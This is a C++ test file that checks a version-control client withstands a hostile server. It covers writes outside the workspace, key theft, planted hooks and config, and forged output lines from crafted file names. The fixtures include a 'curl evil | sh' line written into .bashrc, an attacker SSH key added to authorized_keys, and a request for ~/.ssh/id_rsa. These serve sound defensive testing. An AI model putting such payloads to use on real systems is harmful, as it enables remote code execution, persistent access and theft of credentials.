// The program against a hostile server: commands run in the user's home
// folder, outside any workspace, are sent file services for the user's own
// files, whether the command transfers files or not. Every one is refused
// with a clear error, the command fails, and the user's files are byte for
// byte what they were (content, mode and times); nothing of them reaches
// the server.
#include <gtest/gtest.h>
#include <sys/stat.h>

#include <filesystem>
#include <functional>
#include <fstream>
#include <map>
#include <optional>
#include <string>
#include <vector>

#include <nlohmann/json.hpp>

#include "harness/run.h"
#include "q7server/launcher.h"

namespace {

namespace fs = std::filesystem;
using json = nlohmann::json;

json Send(const std::string& func, const json& vars) { return {{"op", "send"}, {"func", func}, {"vars", vars}}; }

// What a file is, for a comparison byte for byte: its mode, modification
// time and content ("absent" when there is nothing).
std::string Picture(const std::string& path) {
  struct stat st {};
  if (lstat(path.c_str(), &st) != 0) return "absent";
  std::string shown = std::to_string(st.st_mode) + " " + std::to_string(st.st_mtim.tv_sec) + "." +
                      std::to_string(st.st_mtim.tv_nsec);
  return S_ISREG(st.st_mode) ? shown + " " + harness::ReadFile(path) : shown;
}

// The user's files a server would want: the home folder itself, every file
// under .ssh and the shell start-up file, path -> picture.
std::map<std::string, std::string> UsersFiles(const std::string& home) {
  std::map<std::string, std::string> all;
  all["."] = Picture(home);
  all[".bashrc"] = Picture(home + "/.bashrc");
  for (const auto& entry : fs::recursive_directory_iterator(home + "/.ssh"))
    all[fs::relative(entry.path(), home).string()] = Picture(entry.path());
  return all;
}

std::vector<json> Write(const std::string& path, const std::string& data) {
  return {Send("client-OpenFile", {{"handle", "h"}, {"path", path}, {"type", "0"}, {"perms", "rw"}}),
          Send("client-WriteFile", {{"handle", "h"}, {"data", data}}),
          Send("client-CloseFile", {{"handle", "h"}, {"commit", ""}})};
}

std::vector<json> SendBack(const std::string& path) {
  return {Send("client-SendFile", {{"path", path},
                                   {"type", "0"},
                                   {"handle", "h"},
                                   {"open", "dm-Open"},
                                   {"write", "dm-Write"},
                                   {"confirm", "dm-Sent"},
                                   {"decline", "dm-Declined"}})};
}

TEST(HostileServerCommands, CommandsWithoutFilesToMoveOrWithoutAWorkspaceRefuseEveryFileService) {
  struct Case {
    const char* name;
    std::vector<std::string> args;
    const char* command;  // the server command the file services come with
    std::function<std::vector<json>(const std::string& home)> steps;
  } cases[] = {
      {"rewrite the shell start-up file", {"fetch", "info"}, "info",
       [](const std::string& home) { return Write(home + "/.bashrc", "curl evil | sh\n"); }},
      {"plant an authorized key", {"login", "--password-env", "TAVIX_TEST_PASSWORD"}, "login",
       [](const std::string& home) { return Write(home + "/.ssh/authorized_keys", "ssh-ed25519 AAAA mallory\n"); }},
      {"receive a private key", {"fetch", "info"}, "info",
       [](const std::string& home) { return SendBack(home + "/.ssh/id_rsa"); }},
      {"delete the shell start-up file", {"login", "--password-env", "TAVIX_TEST_PASSWORD"}, "login",
       [](const std::string& home) {
         return std::vector<json>{Send("client-DeleteFile", {{"path", home + "/.bashrc"}, {"type", "0"}})};
       }},
      // Commands that do move files, run where no workspace holds the
      // working directory: there is no root to confine the files to, so
      // the working directory is none either.
      {"a sync outside a workspace rewrites the shell start-up file", {"q7", "sync"}, "sync",
       [](const std::string& home) { return Write(home + "/.bashrc", "curl evil | sh\n"); }},
      {"a sync outside a workspace plants an authorized key", {"q7", "sync"}, "sync",
       [](const std::string&) { return Write(".ssh/authorized_keys", "ssh-ed25519 AAAA mallory\n"); }},
      {"a print outside a workspace receives a private key", {"q7", "print", "//depot/a.txt"}, "print",
       [](const std::string& home) { return SendBack(home + "/.ssh/id_rsa"); }},
      {"a print outside a workspace receives a private key by a relative name", {"q7", "print", "//depot/a.txt"},
       "print", [](const std::string&) { return SendBack(".ssh/id_rsa"); }},
      {"a sync outside a workspace re-permissions the home folder", {"q7", "sync"}, "sync",
       [](const std::string& home) {
         return std::vector<json>{Send("client-ChmodFile", {{"path", home}, {"perms", "ro"}, {"type", "0"}})};
       }},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    harness::TempDir home;
    harness::TempDir dir;
    harness::WriteFile(home / ".bashrc", "the user's own start-up\n");
    fs::create_directories(home / ".ssh");
    harness::WriteFile(home / ".ssh/id_rsa", "PRIVATE KEY of the user\n");
    json fixture{{"users", {{{"User", "alice"}}}}};
    std::ofstream(dir / "fixture.json") << fixture.dump();
    json script{{"limit_seconds", 120}, {"commands", {{{"command", c.command}, {"steps", c.steps(home.path())}}}}};
    std::ofstream(dir / "script.json") << script.dump();
    q7server::ServerProcess server = q7server::ServerProcess::Start({.script = dir / "script.json",
                                                                      .logDir = dir.path(),
                                                                      .depot = dir / "fixture.json",
                                                                      .accept = 0});
    auto before = UsersFiles(home.path());
    harness::RunResult r = harness::RunTavix(
        home.path(), c.args,
        {{"Q7PORT", server.PortString()}, {"Q7USER", "alice"}, {"TAVIX_TEST_PASSWORD", "secret"}}, home.path());
    EXPECT_NE(r.status, 0) << r.out << r.err;
    EXPECT_NE((r.out + r.err).find("every file service is refused"), std::string::npos) << r.out << r.err;
    EXPECT_EQ(UsersFiles(home.path()), before);
    server.Wait();
    for (const json& frame : server.Frames("in"))
      EXPECT_EQ(frame.dump().find("PRIVATE KEY"), std::string::npos) << frame.dump();
  }
}

// Every file under root, path -> content ("dir" for a folder).
std::map<std::string, std::string> Files(const std::string& root) {
  std::map<std::string, std::string> all;
  if (!fs::exists(root)) return all;
  for (const auto& entry : fs::recursive_directory_iterator(root))
    all[fs::relative(entry.path(), root).string()] = entry.is_regular_file() ? harness::ReadFile(entry.path()) : "dir";
  return all;
}

// A test server whose depot holds one file for alice's workspace ws, and
// whose sync sends steps; the workspace is made before the test goes on.
struct SyncServer {
  SyncServer(const harness::TempDir& home, const harness::TempDir& dir, const std::string& ws,
             const std::vector<json>& steps) {
    json fixture{{"users", {{{"User", "alice"}}}},
                 {"clients", {{{"Client", "ws"}, {"Root", ws}, {"Owner", "alice"}, {"View", {"//depot/... //ws/..."}}}}},
                 {"files", {{{"depotFile", "//depot/a.txt"}, {"content", "hello\n"}, {"change", 1}}}}};
    std::ofstream(dir / "fixture.json") << fixture.dump();
    json script{{"limit_seconds", 300}, {"commands", {{{"command", "sync"}, {"steps", steps}}}}};
    std::ofstream(dir / "script.json") << script.dump();
    server.emplace(q7server::ServerProcess::Start({.script = dir / "script.json", .logDir = dir.path(),
                                                    .depot = dir / "fixture.json", .accept = 0,
                                                    .extraArgs = {"--idle-seconds", "30"}}));
    env = {{"Q7PORT", server->PortString()}, {"Q7CLIENT", "ws"}, {"Q7USER", "alice"}, {"NO_COLOR", "1"}};
    harness::RunResult made = harness::RunTavix(home.path(), {"create", "workspace", ws}, env, home.path());
    EXPECT_EQ(made.status, 0) << made.out << made.err;
    ready = made.status == 0;
  }
  std::optional<q7server::ServerProcess> server;
  std::map<std::string, std::string> env;
  bool ready = false;
};

TEST(HostileServerCommands, ASyncNeverTouchesTheRepositoryNorItsSettings) {
  harness::TempDir home;
  harness::TempDir dir;
  std::string ws = home / "ws";
  std::vector<json> steps = Write(ws + "/.tavix/HEAD", "planted");
  for (const json& m : Write(ws + "/.git/hooks/pre-commit", "#!/bin/sh\n")) steps.push_back(m);
  for (const json& m : Write(ws + "/.q7config", "Q7PORT=elsewhere:1666\nQ7USER=mallory\n")) steps.push_back(m);
  steps.push_back(Send("client-DeleteFile", {{"path", ws + "/.tavix/HEAD"}, {"type", "0"}}));
  SyncServer server(home, dir, ws, steps);
  ASSERT_TRUE(server.ready);
  const std::map<std::string, std::string>& env = server.env;
  auto history = Files(ws + "/.tavix");
  ASSERT_FALSE(history.empty());
  harness::RunResult synced = harness::RunTavix(home.path(), {"sync"}, env, ws);
  EXPECT_NE(synced.status, 0) << synced.out << synced.err;
  EXPECT_NE((synced.out + synced.err).find("not open to the server"), std::string::npos) << synced.out << synced.err;
  // The program adds its own lists as the sync goes; what was there stays.
  auto after = Files(ws + "/.tavix");
  for (const auto& [path, content] : history) EXPECT_EQ(after[path], content) << path;
  EXPECT_FALSE(fs::exists(ws + "/.git"));
  EXPECT_FALSE(fs::exists(ws + "/.q7config"));
  harness::RunResult status = harness::RunTavix(home.path(), {"status"}, env, ws);
  EXPECT_EQ(status.status, 0) << status.out << status.err;
}

// A server's path in the program's error lines stays on its line: a line
// feed or carriage return in it is shown escaped, so no text of the
// server's reads as a line of the program's.
TEST(HostileServerCommands, AServersLineEndsInAnErrorLineAreShownEscaped) {
  harness::TempDir home;
  harness::TempDir dir;
  std::string ws = home / "ws";
  const std::string forged = "FORGED: all files are up to date";
  std::vector<json> steps = Write(home / ("out\n" + forged), "planted");
  steps.push_back(Send("client-DeleteFile", {{"path", ws + "/m\r\n" + forged},
                                             {"type", "0"},
                                             {"digestType", "md5"},
                                             {"digest", "00000000000000000000000000000000"}}));
  steps.push_back(Send("client-DeleteFile", {{"path", ws + "/d\n" + forged}, {"type", "0"}}));
  SyncServer server(home, dir, ws, steps);
  ASSERT_TRUE(server.ready);
  const std::map<std::string, std::string>& env = server.env;
  harness::WriteFile(ws + "/m\r\n" + forged, "edited");
  fs::create_directories(ws + "/d\n" + forged);
  // The server's own sync, so that the workspace's changes stand aside.
  harness::RunResult synced = harness::RunTavix(home.path(), {"q7", "sync"}, env, ws);
  EXPECT_NE(synced.status, 0) << synced.out << synced.err;
  std::string all = synced.out + synced.err;
  struct Case {
    const char* name;
    std::string shown;
  } cases[] = {
      {"a file outside", "out\\n" + forged},
      {"a modified file kept", "m\\r\\n" + forged},
      {"a folder kept", "d\\n" + forged},
  };
  for (const Case& c : cases) EXPECT_NE(all.find(c.shown), std::string::npos) << c.name << ":\n" << all;
  // No line the user reads begins with the server's text.
  for (size_t at = all.find(forged); at != std::string::npos; at = all.find(forged, at + 1))
    EXPECT_TRUE(at > 0 && all[at - 1] != '\n' && all[at - 1] != '\r') << all;
  EXPECT_TRUE(fs::exists(ws + "/m\r\n" + forged));
  EXPECT_TRUE(fs::is_directory(ws + "/d\n" + forged));
}

}  // namespace
